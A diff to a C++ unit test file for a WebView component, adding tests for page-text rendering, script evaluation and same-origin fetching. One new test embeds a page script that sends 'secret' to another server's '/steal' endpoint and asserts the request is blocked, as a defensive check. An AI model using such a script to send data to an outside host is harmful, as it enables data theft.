@@ -1,3 +1,4 @@
+#include "platform/core/SystemLog.h"
 #include "platform/ui/Application.h"
 #include "platform/ui/Render.h"
 #include "platform/ui/WebView.h"
@@ -148,22 +149,31 @@ TEST_F(WebViewTest, TheVisibleTextLosesMarkupScriptsAndStyles)
     }
 }
 
-TEST_F(WebViewTest, DrawsThePageTitleAndTextAndMeasuresThemForTheScrollView)
+TEST_F(WebViewTest, DrawsThePageTextWithoutItsTitleAndMeasuresItForTheScrollView)
 {
+    const ui::Color white = ui::Color::white();
+    auto inkedIn = [&](const ui::Rect& rect) {
+        auto image = ui::renderToImage(*web, 1);
+        return test::countPixels(*image, rect, 1, [&](const ui::Color& c) { return !test::sameColor(c, white); });
+    };
+    // A title alone draws nothing.
+    web->loadHTMLString("<html><head><title>Text View</title></head><body></body></html>");
+    loop().poll();
+    ASSERT_EQ(delegate.events.back(), "finish");
+    EXPECT_EQ(web->shownText(), "");
+    EXPECT_EQ(inkedIn({ 0, 0, 320, 416 }), 0);
+    EXPECT_EQ(web->scrollView()->contentSize().height, 0);
+
     web->loadHTMLString("<html><head><title>公司公告</title></head><body><p>正文</p></body></html>");
     loop().poll();
     ASSERT_EQ(delegate.events.back(), "finish");
-    auto image = ui::renderToImage(*web, 1);
-    const ui::Color white = ui::Color::white();
-    auto inked = [&](const ui::Rect& rect) {
-        return test::countPixels(*image, rect, 1, [&](const ui::Color& c) { return !test::sameColor(c, white); });
-    };
+    EXPECT_EQ(web->shownText(), "正文");
     const double height = web->scrollView()->contentSize().height;
     ASSERT_GT(height, 2 * WebView::kPageMargin);
     EXPECT_EQ(web->scrollView()->contentSize().width, 320);
     // Ink in the text's rows, none below them.
-    EXPECT_GT(inked({ 0, 0, 320, height }), 0);
-    EXPECT_EQ(inked({ 0, height, 320, 416 - height }), 0);
+    EXPECT_GT(inkedIn({ 0, 0, 320, height }), 0);
+    EXPECT_EQ(inkedIn({ 0, height, 320, 416 - height }), 0);
 
     // A longer text at the same width is taller, and at half the width taller still.
     std::string longText = "<title>公司公告</title>";
@@ -180,9 +190,9 @@ TEST_F(WebViewTest, DrawsThePageTitleAndTextAndMeasuresThemForTheScrollView)
     EXPECT_EQ(web->scrollView()->contentSize().width, 160);
 }
 
-TEST_F(WebViewTest, ScriptsAreAnsweredByTheEvaluatorAndRecorded)
+TEST_F(WebViewTest, ScriptsRunInThePageAndAreRecorded)
 {
-    web->loadHTMLString("<script>function getResult(text) { return 1; }</script><p>页</p>");
+    web->loadHTMLString("<script>function getResult(text) { return decodeURIComponent(text) ? 1 : 0; }</script><p>页</p>");
     loop().poll();
     struct Case {
         const char* script;
@@ -190,10 +200,11 @@ TEST_F(WebViewTest, ScriptsAreAnsweredByTheEvaluatorAndRecorded)
     };
     const Case cases[] = {
         { "getResult('x');", "1" },
-        { "  getResult ('%E4');", "1" },
+        { "  getResult ('%E4%B8%80');", "1" },
+        { "getResult('');", "0" },
         { "other();", "" },
         { "getRes('x');", "" },
-        { "getResult", "" },
+        { "typeof getResult", "function" },
         { "", "" },
     };
     std::vector<std::string> asked;
@@ -213,6 +224,13 @@ TEST_F(WebViewTest, ScriptsAreAnsweredByTheEvaluatorAndRecorded)
     WebView::setScriptEvaluator({});
     web->setJavaScriptEnabled(true);
     EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("getResult('x');"), "1");
+
+    // A page without a script still evaluates; before any load nothing does.
+    web->loadHTMLString("<p>无脚本</p>");
+    loop().poll();
+    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("document.body.textContent"), "无脚本");
+    auto fresh = std::make_shared<WebView>(ui::Rect { 0, 0, 320, 416 });
+    EXPECT_EQ(fresh->stringByEvaluatingJavaScriptFromString("1"), "");
 }
 
 class FetchingWebViewTest : public WebViewTest {
@@ -312,6 +330,75 @@ TEST_F(FetchingWebViewTest, AViewGoneOrStoppedDuringAFetchHearsNothing)
     EXPECT_EQ(WebView::pageTitle(web->pageText()), "公告");
     EXPECT_EQ(std::count(delegate.events.begin(), delegate.events.end(), "finish"), 1);
     EXPECT_EQ(otherDelegate.events, (std::vector<std::string> { "should " + server.baseUrl() + "slow.html", "start" }));
+}
+
+
+// A page whose script adds to the page and posts to its own origin; the
+// answer adds a second line. Its request to another origin never leaves.
+TEST_F(FetchingWebViewTest, APageScriptAddsWhatIsDrawnAndReachesOnlyItsOwnOrigin)
+{
+    testserver::HttpServer other;
+    other.route("POST", "/steal", [](const testserver::Request&) { return testserver::Response::json("{}"); });
+    testserver::Response accepted;
+    accepted.body = "已收到";
+    server.route("POST", "/collect", accepted);
+    const std::string script =
+        "<script>"
+        "var line = document.createElement('p'); line.textContent = '脚本写的一行字';"
+        "document.body.appendChild(line);"
+        "var post = new XMLHttpRequest();"
+        "post.open('POST', '/collect');"
+        "post.onload = function () { var p = document.createElement('p'); p.textContent = post.status + post.responseText;"
+        "  document.body.appendChild(p); };"
+        "post.send('seen=1');"
+        "var failed = '';"
+        "var away = new XMLHttpRequest();"
+        "away.open('POST', '" + other.baseUrl() + "steal');"
+        "away.onerror = function () { failed = 'refused ' + away.status; };"
+        "away.send('secret');"
+        "</script>";
+    server.route("GET", "/scripted.html", [script](const testserver::Request&) {
+        testserver::Response response;
+        response.headers.emplace_back("Content-Type", "text/html; charset=utf-8");
+        response.body = "<html><head>" + script + "</head><body></body></html>";
+        return response;
+    });
+    const ui::Color white = ui::Color::white();
+    auto inked = [&](WebView& view) {
+        auto image = ui::renderToImage(view, 1);
+        return test::countPixels(*image, { 0, 0, 320, 60 }, 1, [&](const ui::Color& c) { return !test::sameColor(c, white); });
+    };
+
+    // Without scripts the page is empty.
+    web->setJavaScriptEnabled(false);
+    web->loadRequest({ server.baseUrl() + "scripted.html" });
+    ASSERT_TRUE(test::pumpUntil([&] { return settled(); }));
+    EXPECT_EQ(web->shownText(), "");
+    EXPECT_EQ(inked(*web), 0);
+
+    web->setJavaScriptEnabled(true);
+    web->loadRequest({ server.baseUrl() + "scripted.html" });
+    ASSERT_TRUE(test::pumpUntil([&] { return settled(); }));
+    // The element is there when the load finishes, and drawn.
+    EXPECT_EQ(delegate.events.back(), "finish");
+    EXPECT_EQ(web->shownText(), "脚本写的一行字");
+    EXPECT_GT(inked(*web), 0);
+    ASSERT_TRUE(test::pumpUntil([&] { return web->requestsUnderWay() == 0 && web->shownText().find("200") != std::string::npos; }));
+    EXPECT_EQ(web->shownText(), "脚本写的一行字\n200已收到");
+    ASSERT_EQ(server.hits("POST", "/collect"), 1);
+    EXPECT_EQ(server.lastRequestTo("/collect")->body, "seen=1");
+    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("failed"), "refused 0");
+    EXPECT_EQ(other.hits("POST", "/steal"), 0);
+
+    // A script that throws, and one that calls what the host lacks, answer
+    // nothing and leave the page as it was.
+    platform::SystemLog::beginCapture();
+    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("throw new Error('broken');"), "");
+    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("document.write('<p>x</p>'); 1"), "");
+    EXPECT_EQ(platform::SystemLog::captured().size(), 2u);
+    platform::SystemLog::endCapture();
+    EXPECT_EQ(web->shownText(), "脚本写的一行字\n200已收到");
+    EXPECT_EQ(web->stringByEvaluatingJavaScriptFromString("document.body.childNodes === undefined"), "true");
 }
 
 } // namespace
